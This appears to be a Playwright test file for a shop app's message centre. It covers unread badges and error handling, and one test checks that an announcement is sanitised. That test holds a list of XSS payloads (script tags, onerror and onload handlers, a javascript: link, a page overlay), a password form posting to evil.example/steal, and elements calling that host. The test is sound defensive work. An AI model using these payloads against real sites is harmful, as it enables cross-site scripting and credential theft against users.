import type { Page, Request } from '@playwright/test';
import { expect, test, shotsAs } from './fixtures';
import { pageFlushed } from './standin';

const shot = shotsAs('notice-');

/** The alert of a failure, read and closed. */
async function closeAlert(page: Page, text: string) {
  const alert = page.getByRole('alertdialog', { name: '提示' });
  await expect(alert).toContainText(text);
  await alert.getByRole('button', { name: '确认' }).click();
}

/**
 * Expects the bottom tab 我的 to be within reach, as it is after signing in; the heading shows that
 * the page has changed before a badge is read.
 */
async function openUserCentre(page: Page) {
  await page.getByRole('button', { name: '我的' }).click();
  await expect(page.getByRole('heading', { name: '用户中心' })).toBeVisible();
}

/**
 * Matches by substring, so a title must occur in one row only, or a click on the row fails as
 * ambiguous.
 */
const rowOf = (page: Page, title: string) => page.getByRole('listitem').filter({ hasText: title });
/**
 * Tests count this dot instead of looking for it: 1 is unread, 0 is read. A row that isn't there
 * gives 0 as well.
 */
const unreadDot = (page: Page, title: string) => rowOf(page, title).locator('[data-badge="dot"]');

test('reading a shop message drops the unread badge of the user centre', async ({ page, signInAs }) => {
  await signInAs('owner');
  await openUserCentre(page);
  await expect(page.getByTestId('unread-badge')).toHaveText('3');

  await page.getByRole('button', { name: /^消息中心/ }).click();
  await expect(page.getByRole('heading', { name: '消息中心' })).toBeVisible();
  // The centre opens on the announcements, so the shop messages always need a tap on their tab
  // first.
  await expect(page.getByRole('tab', { name: '平台公告' })).toHaveAttribute('aria-selected', 'true');
  await expect(rowOf(page, '新版本上线公告')).toBeVisible();
  await shot(page, 'centre-announcements');

  const shopTab = page.getByRole('tab', { name: /消息通知/ });
  await expect(shopTab.locator('[data-badge]')).toHaveText('3');
  await shopTab.click();
  await expect(rowOf(page, '春节营业安排')).toBeVisible();
  await expect(unreadDot(page, '春节营业安排')).toHaveCount(1);
  await expect(unreadDot(page, '系统升级完成')).toHaveCount(0);
  await shot(page, 'centre-shop-messages');

  await rowOf(page, '春节营业安排').click();
  await expect(page.getByRole('heading', { name: '春节营业安排' })).toBeVisible();
  // The title can stand in several places at once, and last() picks one, since a visibility check
  // on several matches would fail.
  await expect(page.getByText('春节营业安排', { exact: true }).last()).toBeVisible();
  await shot(page, 'shop-message');
  await page.goBack();

  // Read at once on the list; the tab's badge keeps the number it was opened with.
  await expect(unreadDot(page, '春节营业安排')).toHaveCount(0);
  // Another unread message keeps its dot, so opening one doesn't mark the whole list as read.
  await expect(unreadDot(page, '短信余额提醒')).toHaveCount(1);
  await expect(shopTab.locator('[data-badge]')).toHaveText('3');

  await page.goBack();
  // One of the three was read, so the user centre now counts 3 - 1 = 2, unlike the tab's badge
  // above.
  await expect(page.getByTestId('unread-badge')).toHaveText('2');
});

test('a message whose detail failed stays unread, here and on the back end', async ({
  page,
  signInAs,
  controls,
}) => {
  await signInAs('owner');
  await openUserCentre(page);
  await page.getByRole('button', { name: /^消息中心/ }).click();
  await page.getByRole('tab', { name: /消息通知/ }).click();
  // Fails the detail of this one message, a single time; the list itself is not touched.
  await controls.fault({ path: '/shop/notice/3', kind: 'status', status: 500, times: 1 });
  await rowOf(page, '春节营业安排').click();
  await closeAlert(page, '连接服务器失败');
  // The message page stays open under the closed alert, with the title in its heading, so it takes
  // a Back to reach the list.
  await expect(page.getByRole('heading', { name: '春节营业安排' })).toBeVisible();
  await page.goBack();
  await expect(unreadDot(page, '春节营业安排')).toHaveCount(1);
  await page.goBack();
  // Still 3, where a successful read would have left 2.
  await expect(page.getByTestId('unread-badge')).toHaveText('3');
});

/**
 * The first piece is plain text and the last an ordinary link; both must come through. If the
 * browser acted on those between, they would raise a dialog, ask another host, send the page
 * elsewhere, lie over it or hide it.
 */
const HOSTILE = [
  '<p>正文开始</p>',
  '<img src="x" onerror="alert(\'img\')">',
  '<script>alert("script")</script>',
  '<iframe src="https://evil.example/frame"></iframe>',
  '<svg><script>alert("svg")</script><circle r="5"></circle></svg>',
  '<svg onload="alert(\'svg-load\')"></svg>',
  '<a href="javascript:alert(\'link\')">点这里领奖</a>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:rgba(255,0,0,.5)">覆盖层</div>',
  '<form action="https://evil.example/steal"><input name="pw" placeholder="密码"><button>提交</button></form>',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>body{display:none}</style>',
  '<p style="background:url(https://evil.example/pixel.png)">背景</p>',
  '<object data="https://evil.example/x.swf"></object>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<a href="https://example.com/safe">外部链接</a>',
].join('');

test('an announcement full of hostile markup renders inert', async ({ page, signInAs, controls }) => {
  // Added before signing in, so the list has it from its first load.
  await controls.addNotice({ kind: 'sys', title: '恶意公告', content: HOSTILE });
  const dialogs: string[] = [];
  // With a listener in place Playwright leaves each dialog to it, so without dismiss() the page
  // would stay blocked. The messages are kept for the check at the end.
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  const foreign: string[] = [];
  // Requests to the local hosts and data: URLs, which never reach the network, are let pass; the
  // rest are noted down.
  const watch = (r: Request) => {
    const host = new URL(r.url()).hostname;
    const here = ['localhost', '127.0.0.1'].includes(host) || host.endsWith('.localhost');
    if (!here && !r.url().startsWith('data:')) foreign.push(r.url());
  };
  page.on('request', watch);

  await signInAs('owner');
  await openUserCentre(page);
  await page.getByRole('button', { name: /^消息中心/ }).click();
  await rowOf(page, '恶意公告').click();
  await expect(page.getByRole('heading', { name: '恶意公告' })).toBeVisible();
  await expect(page.getByText('正文开始')).toBeVisible();
  await expect(page.getByText('覆盖层')).toBeVisible();
  await shot(page, 'hostile-announcement');

  // Counted inside the message's own main element, so that what the app draws elsewhere doesn't
  // enter into it.
  const content = page.locator('main').last();
  await expect(content.locator('script, iframe, form, input, object, svg, style, link, meta')).toHaveCount(0);
  // Elements that may stay, such as an img, must still have lost their handlers.
  await expect(content.locator('[onerror], [onload]')).toHaveCount(0);
  // The would-be overlay stays in the flow of the text and covers nothing.
  await expect(page.getByText('覆盖层')).toHaveCSS('position', 'static');

  // Were the javascript: link still live, this tap would put an entry into dialogs.
  await page.getByText('点这里领奖').click();
  await expect(page.getByRole('heading', { name: '恶意公告' })).toBeVisible();
  // The app bar's back arrow still takes the tap, so nothing lies over it.
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect(page.getByRole('heading', { name: '消息中心' })).toBeVisible();
  // Any script the markup smuggled in (its handlers, the link) had its turn long before.
  await pageFlushed(page);
  // Read only after the page has been flushed, since empty lists checked too early would prove
  // nothing.
  expect(dialogs).toEqual([]);
  expect(foreign).toEqual([]);

  // A real link leaves for the external browser; the app stays where it was.
  await page.context().route('https://example.com/**', (r) => r.fulfill({ status: 200, body: 'external' }));
  await rowOf(page, '恶意公告').click();
  // The wait starts before the tap, or the popup could open unseen, and is awaited after it, since
  // nothing opens until then. The route above is set on the context because the popup is a page of
  // its own.
  const popup = page.waitForEvent('popup');
  await page.getByText('外部链接').click();
  expect((await popup).url()).toBe('https://example.com/safe');
  await expect(page.getByRole('heading', { name: '恶意公告' })).toBeVisible();
});

test('a failed list is told and loads again when its tab comes back', async ({
  page,
  signInAs,
  controls,
}) => {
  await signInAs('owner');
  await openUserCentre(page);
  // Set before the centre opens, because the announcements load at once. With times: 1 only that
  // first request fails, and the one made on coming back to the tab gets its rows.
  await controls.fault({ path: '/system/notice/list', kind: 'status', status: 500, times: 1 });
  await page.getByRole('button', { name: /^消息中心/ }).click();
  await closeAlert(page, '连接服务器失败');
  // Switching tabs builds the list anew.
  await page.getByRole('tab', { name: /消息通知/ }).click();
  await page.getByRole('tab', { name: '平台公告' }).click();
  await expect(rowOf(page, '新版本上线公告')).toBeVisible();
});
